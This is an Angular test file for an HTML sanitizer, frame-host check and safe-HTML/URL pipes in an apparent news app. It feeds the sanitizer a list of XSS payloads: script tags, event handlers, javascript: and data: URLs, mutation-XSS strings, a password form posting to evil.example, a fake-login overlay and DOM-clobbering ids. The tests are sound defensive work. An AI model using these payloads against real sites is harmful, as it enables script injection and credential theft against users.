import { SecurityContext } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { environment } from '../../../environments/environment';
import { FRAME_HOSTS_TOKEN, isTrustedFrameUrl } from './frame-hosts';
import { HtmlCleanerService, provideBodyCleaning } from './html-cleaner.service';
import { SafeHtmlPipe } from './safe-html.pipe';
import { SafeUrlPipe } from './safe-url.pipe';

const PLAYER = 'https://player.kovalo.example/embed/kovalo-901';

const HOSTILE: readonly (readonly [string, string])[] = [
  ['a script tag', '<p>a</p><script>window.__hit = 1</script>'],
  ['a script tag in upper case', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>'],
  [
    'an event handler on an image',
    '<img src="https://img.example/a.png" onerror="window.__hit=1">',
  ],
  ['an event handler on a paragraph', '<p onclick="window.__hit=1" onmouseover="x()">a</p>'],
  ['a javascript: link', '<a href="javascript:window.__hit=1">a</a>'],
  ['a javascript: link hidden by blanks and case', '<a href=" JaVa\tScRiPt:alert(1)">a</a>'],
  ['an entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">a</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">a</a>'],
  ['an iframe from another host', '<iframe src="https://evil.example/embed/1"></iframe>'],
  [
    'an iframe from a look-alike host',
    '<iframe src="https://player.kovalo.example.evil.example/x"></iframe>',
  ],
  [
    'an iframe hiding the host behind credentials',
    '<iframe src="https://player.kovalo.example@evil.example/x"></iframe>',
  ],
  ['an iframe over http', '<iframe src="http://player.kovalo.example/embed/1"></iframe>'],
  ['an iframe with a javascript: source', '<iframe src="javascript:alert(1)"></iframe>'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  [
    'an allowed iframe with srcdoc',
    `<iframe src="${PLAYER}" srcdoc="<script>alert(1)</script>"></iframe>`,
  ],
  ['an iframe without source', '<iframe></iframe>'],
  [
    'a form',
    '<form action="https://evil.example/steal"><input name="password"><button>Go</button></form>',
  ],
  ['a button with formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['an svg with onload', '<svg onload="window.__hit=1"><circle r="4"/></svg>'],
  ['an svg with a script', '<svg><script>alert(1)</script></svg>'],
  ['an svg image link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['a data: image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">a</a>'],
  ['a data: frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['a data: source in a srcset', '<img srcset="data:image/png;base64,AAAA 1x">'],
  [
    'a javascript: source second in a srcset',
    '<img srcset="https://img.example/a.png 1x, javascript:alert(1) 2x">',
  ],
  [
    'a data: source second in a srcset',
    '<img srcset="https://img.example/a.png 1x,data:image/svg+xml;base64,PHN2Zz4= 2x">',
  ],
  ['an object', '<object data="https://evil.example/x.swf"></object>'],
  ['an embed', '<embed src="https://evil.example/x.swf">'],
  ['a style tag', '<style>body{display:none}</style>'],
  ['a style tag after other content', '<p>a</p><style>body{display:none}</style>'],
  [
    'form controls outside a form',
    '<fieldset><legend>l</legend><textarea name="t">a</textarea><select name="s"><optgroup label="g"><option>o</option></optgroup></select></fieldset>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base tag', '<base href="https://evil.example/">'],
  ['a link tag', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['a mutation-XSS payload', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['a math payload', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'a full-screen overlay with a fake login',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff"><p>Log opnieuw in</p><a href="https://evil.example/login">Inloggen</a></div>',
  ],
  ['a tracking background', '<p style="background:url(https://track.example/p.gif)">a</p>'],
  [
    'an allowed frame asking for camera, microphone, location and payment',
    `<iframe src="${PLAYER}" allow="camera; microphone; geolocation; payment"></iframe>`,
  ],
  [
    'an allowed frame mixing safe and unsafe features',
    `<iframe src="${PLAYER}" allow="autoplay; camera *; fullscreen 'src'; Microphone; payment 'self'"></iframe>`,
  ],
  ['an id named after a global', '<img id="gigya" src="https://img.example/a.png">'],
  ['a name named after a global', '<a name="gigya" href="https://x.example/">a</a>'],
  ['a frame named after a global', `<iframe src="${PLAYER}" name="gigya"></iframe>`],
];

const SAFE_FRAME_FEATURES = ['autoplay', 'fullscreen', 'encrypted-media', 'picture-in-picture'];

/** Nothing left that runs, submits, loads a foreign frame or carries an unsafe address. */
function expectHarmless(html: string): void {
  const root = document.createElement('div');
  root.innerHTML = html;
  for (const element of Array.from(root.querySelectorAll('*'))) {
    expect([
      'SCRIPT',
      'FORM',
      'INPUT',
      'BUTTON',
      'TEXTAREA',
      'SELECT',
      'OPTION',
      'OPTGROUP',
      'FIELDSET',
      'OBJECT',
      'EMBED',
      'STYLE',
      'META',
      'BASE',
      'LINK',
    ]).not.toContain(element.tagName);
    expect(element.tagName.toLowerCase()).not.toBe('svg');
    for (const attribute of Array.from(element.attributes)) {
      expect(attribute.name).not.toMatch(/^on/i);
      expect(attribute.name).not.toBe('srcdoc');
      expect(attribute.name).not.toBe('formaction');
      expect(attribute.name).not.toBe('style');
      if (attribute.name === 'id' || attribute.name === 'name') {
        expect(attribute.value).toMatch(/^user-content-/);
      }
      if (attribute.name === 'allow') {
        const features = attribute.value.split(';').map((item) => item.trim().split(/\s+/)[0]);
        expect(features.filter((feature) => !SAFE_FRAME_FEATURES.includes(feature))).toEqual([]);
      }
      const addresses =
        attribute.name === 'srcset'
          ? attribute.value.split(',')
          : ['href', 'src', 'xlink:href', 'action'].includes(attribute.name)
            ? [attribute.value]
            : [];
      for (const address of addresses) {
        expect(address.replace(/\s/g, '')).not.toMatch(/^(javascript|vbscript|data):/i);
      }
    }
    if (element.tagName === 'IFRAME') expect(element.getAttribute('src')).toBe(PLAYER);
  }
}

describe('HtmlCleanerService', () => {
  let cleaner: HtmlCleanerService;

  beforeEach(() => {
    TestBed.configureTestingModule({
      providers: [{ provide: FRAME_HOSTS_TOKEN, useValue: ['player.kovalo.example'] }],
    });
    cleaner = TestBed.inject(HtmlCleanerService);
  });

  describe.each(['body', 'text'] as const)('the %s profile', (profile) => {
    it.each(HOSTILE)('leaves nothing harmful of %s', (_case, html) => {
      expectHarmless(cleaner.clean(html, profile));
    });
  });

  it('keeps what an article body needs', () => {
    const body = [
      '<p class="intro">Een <strong>vet</strong> en <em>schuin</em> woord met <a href="https://www.kovalo.example/faq" target="_blank">een link</a>.</p>',
      '<blockquote class="quote"><p>Wat een wedstrijd</p></blockquote>',
      '<a class="embedly-card" data-card-controls="0" href="https://twitter.com/kovalo/status/1">Tweet</a>',
      '<img class="wide" src="https://images.ctfassets.net/a.jpg" alt="Foto" width="640" height="360">',
      `<div><iframe class="video" src="${PLAYER}" title="Video" width="640" height="360" frameborder="0" allow="autoplay; fullscreen" allowfullscreen referrerpolicy="strict-origin"></iframe></div>`,
      '<ul><li>een</li></ul><h2>Kop</h2><a href="mailto:tips@kovalo.example">mail</a><a href="/tabs/home">thuis</a>',
    ].join('');
    const root = document.createElement('div');
    root.innerHTML = cleaner.clean(body);

    expect(root.querySelector('p.intro strong')?.textContent).toBe('vet');
    const link = root.querySelector('p.intro a');
    expect(link?.getAttribute('href')).toBe('https://www.kovalo.example/faq');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
    expect(root.querySelector('blockquote.quote p')?.textContent).toBe('Wat een wedstrijd');
    const card = root.querySelector('a.embedly-card');
    expect(card?.getAttribute('href')).toBe('https://twitter.com/kovalo/status/1');
    expect(card?.getAttribute('data-card-controls')).toBe('0');
    expect(root.querySelector('img.wide')?.getAttribute('src')).toBe(
      'https://images.ctfassets.net/a.jpg',
    );
    const frame = root.querySelector('iframe');
    expect(frame).not.toBeNull();
    expect({
      src: frame?.getAttribute('src'),
      class: frame?.getAttribute('class'),
      title: frame?.getAttribute('title'),
      frameborder: frame?.getAttribute('frameborder'),
      allow: frame?.getAttribute('allow'),
      allowfullscreen: frame?.hasAttribute('allowfullscreen'),
      referrerpolicy: frame?.getAttribute('referrerpolicy'),
    }).toEqual({
      src: PLAYER,
      class: 'video',
      title: 'Video',
      frameborder: '0',
      allow: 'autoplay; fullscreen',
      allowfullscreen: true,
      referrerpolicy: 'strict-origin',
    });
    expect(root.querySelector('a[href^="mailto:"]')).not.toBeNull();
    expect(root.querySelector('a[href="/tabs/home"]')).not.toBeNull();
    expect(root.querySelector('li')?.textContent).toBe('een');
  });

  it.each(['http://www.kovalo.example/uitslagen', 'tel:+31201234567', '/wiki/Special:Search'])(
    'keeps a link to %s',
    (href) => {
      const root = document.createElement('div');
      root.innerHTML = cleaner.clean(`<p><a href="${href}">link</a></p>`);
      expect(root.querySelector('a')?.getAttribute('href')).toBe(href);
    },
  );

  it.each([
    ['href', (url: string) => `<a href="${url}">a</a>`],
    ['poster', (url: string) => `<video poster="${url}"></video>`],
    ['cite', (url: string) => `<blockquote cite="${url}">c</blockquote>`],
  ])('refuses ftp: and sms: addresses in %s', (attribute, html) => {
    const kept = (url: string) => {
      const root = document.createElement('div');
      root.innerHTML = cleaner.clean(html(url));
      return root.querySelector(`[${attribute}]`)?.getAttribute(attribute) ?? null;
    };
    expect(kept('https://img.example/a.jpg')).toBe('https://img.example/a.jpg');
    expect(kept('ftp://files.example/a.jpg')).toBeNull();
    expect(kept('sms:+31612345678')).toBeNull();
  });

  it.each([
    ['autoplay; fullscreen', 'autoplay; fullscreen'],
    [
      'accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share',
      'autoplay; encrypted-media; picture-in-picture',
    ],
    ["autoplay 'src'; camera *; FullScreen; microphone", 'autoplay; fullscreen'],
    ['camera; microphone; geolocation; payment', null],
    [' ; ', null],
  ])('lets an allowed frame keep only safe features of allow="%s"', (allow, kept) => {
    const root = document.createElement('div');
    root.innerHTML = cleaner.clean(`<iframe src="${PLAYER}" allow="${allow}"></iframe>`);
    expect(root.querySelector('iframe')?.getAttribute('allow')).toBe(kept);
  });

  it('prefixes ids and names of content, so they cannot take the place of globals', () => {
    const root = document.createElement('div');
    root.innerHTML = cleaner.clean(
      `<h2 id="gigya">Kop</h2><a name="newrelic" href="https://x.example/">a</a><iframe name="utag" src="${PLAYER}"></iframe>`,
    );
    expect([
      root.querySelector('h2')?.id,
      root.querySelector('a')?.getAttribute('name'),
      root.querySelector('iframe')?.getAttribute('name'),
    ]).toEqual(['user-content-gigya', 'user-content-newrelic', 'user-content-utag']);
  });

  it('drops the styles of content, keeping the element', () => {
    const root = document.createElement('div');
    root.innerHTML = cleaner.clean(
      '<p class="intro" style="position:fixed;inset:0;background:url(https://track.example/p.gif)">tekst</p>',
    );
    expect(root.innerHTML).toBe('<p class="intro">tekst</p>');
  });

  it('keeps the text around a removed frame', () => {
    const root = document.createElement('div');
    root.innerHTML = cleaner.clean(
      '<p>voor</p><iframe src="https://evil.example/x"></iframe><p>na</p>',
    );
    expect(root.querySelector('iframe')).toBeNull();
    expect(root.textContent).toBe('voorna');
  });

  it('gives card previews their text only', () => {
    const html =
      '<p class="lead">Eerste <a href="https://x.example">alinea</a></p><p><strong>Tweede</strong><br><img src="https://img.example/a.png"></p>' +
      `<iframe src="${PLAYER}"></iframe><blockquote class="embedly-card">citaat</blockquote>`;
    expect(cleaner.clean(html, 'text')).toBe(
      '<p>Eerste alinea</p><p><strong>Tweede</strong><br></p>citaat',
    );
  });

  it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
    expect(cleaner.clean(html)).toBe('');
  });
});

describe('FRAME_HOSTS_TOKEN', () => {
  it('defaults to the frame hosts of the build settings', () => {
    expect(TestBed.inject(FRAME_HOSTS_TOKEN)).toEqual(environment.frameHosts);
  });
});

describe('isTrustedFrameUrl', () => {
  const hosts = ['player.kovalo.example'];

  it.each([
    [PLAYER, true],
    [`${PLAYER}?token=a&euconsent-v2=b`, true],
    ['https://PLAYER.kovalo.example/embed/1', true],
    ['https://player.kovalo.example:8443/embed/1', true],
    ['http://player.kovalo.example/embed/1', false],
    ['https://evil.example/embed/1', false],
    ['https://player.kovalo.example.evil.example/', false],
    ['https://player.kovalo.example@evil.example/', false],
    ['https://user:pw@player.kovalo.example/', false],
    ['//player.kovalo.example/embed/1', false],
    ['/embed/1', false],
    ['javascript:alert(1)//player.kovalo.example', false],
    ['data:text/html,hi', false],
    ['', false],
    [null, false],
    [42, false],
  ])('%s: %s', (url, trusted) => {
    expect(isTrustedFrameUrl(url, hosts)).toBe(trusted);
  });
});

describe('SafeHtmlPipe and SafeUrlPipe', () => {
  beforeEach(() => {
    TestBed.configureTestingModule({
      providers: [
        { provide: FRAME_HOSTS_TOKEN, useValue: ['player.kovalo.example'] },
        provideBodyCleaning(),
      ],
    });
  });

  it('marks cleaned HTML as trusted', () => {
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    const trusted = pipe.transform('<p onclick="x()">a</p><script>1</script>');
    expect(sanitizer.sanitize(SecurityContext.HTML, trusted)).toBe('<p>a</p>');
    expect(
      sanitizer.sanitize(
        SecurityContext.HTML,
        pipe.transform('<p>a <em>b</em></p><img src="https://i.example/a.png">', 'text'),
      ),
    ).toBe('<p>a <em>b</em></p>');
  });

  it('trusts only https frame addresses on the allowed hosts', () => {
    const pipe = TestBed.runInInjectionContext(() => new SafeUrlPipe());
    const sanitizer = TestBed.inject(DomSanitizer);
    expect(sanitizer.sanitize(SecurityContext.RESOURCE_URL, pipe.transform(PLAYER))).toBe(PLAYER);
    expect(pipe.transform('https://evil.example/embed/1')).toBeNull();
    expect(pipe.transform('javascript:alert(1)')).toBeNull();
    expect(pipe.transform('')).toBeNull();
    expect(pipe.transform(null)).toBeNull();
  });
});

describe('SafeHtmlPipe on a screen without body cleaning', () => {
  it('cleans card previews', () => {
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    const trusted = pipe.transform('<p onclick="x()">a <em>b</em></p><script>1</script>', 'text');
    expect(TestBed.inject(DomSanitizer).sanitize(SecurityContext.HTML, trusted)).toBe(
      '<p>a <em>b</em></p>',
    );
  });

  it('refuses an article body rather than let it through uncleaned', () => {
    const pipe = TestBed.runInInjectionContext(() => new SafeHtmlPipe());
    expect(() => pipe.transform('<p>a</p>')).toThrow(/provideBodyCleaning/);
  });
});
